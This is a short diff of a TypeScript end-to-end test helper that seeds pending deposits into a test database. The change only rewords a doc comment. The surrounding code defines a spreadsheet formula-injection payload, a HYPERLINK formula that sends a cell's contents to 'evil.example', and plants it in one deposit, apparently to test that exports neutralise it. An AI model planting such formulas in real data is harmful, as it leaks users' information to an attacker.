@@ -16,7 +16,7 @@ import { requiredEnv } from '../support/outbox';
 
 const formula = '=HYPERLINK("http://evil.example/?leak="&A1,"Click to verify")';
 
-/** Files `count` pending deposits for a user of `edition` straight into the journeys' database; answers the planted row's reference. */
+/** Files `count` pending deposits for a user of `edition` straight into the journeys' database, the planted formula in one of them. */
 async function fileDeposits(edition: string, count: number, tag: string): Promise<void> {
   const { db } = await openDatabaseFromEnv({ KERNO_DB: requiredEnv('KERNO_E2E_DB') });
   try {
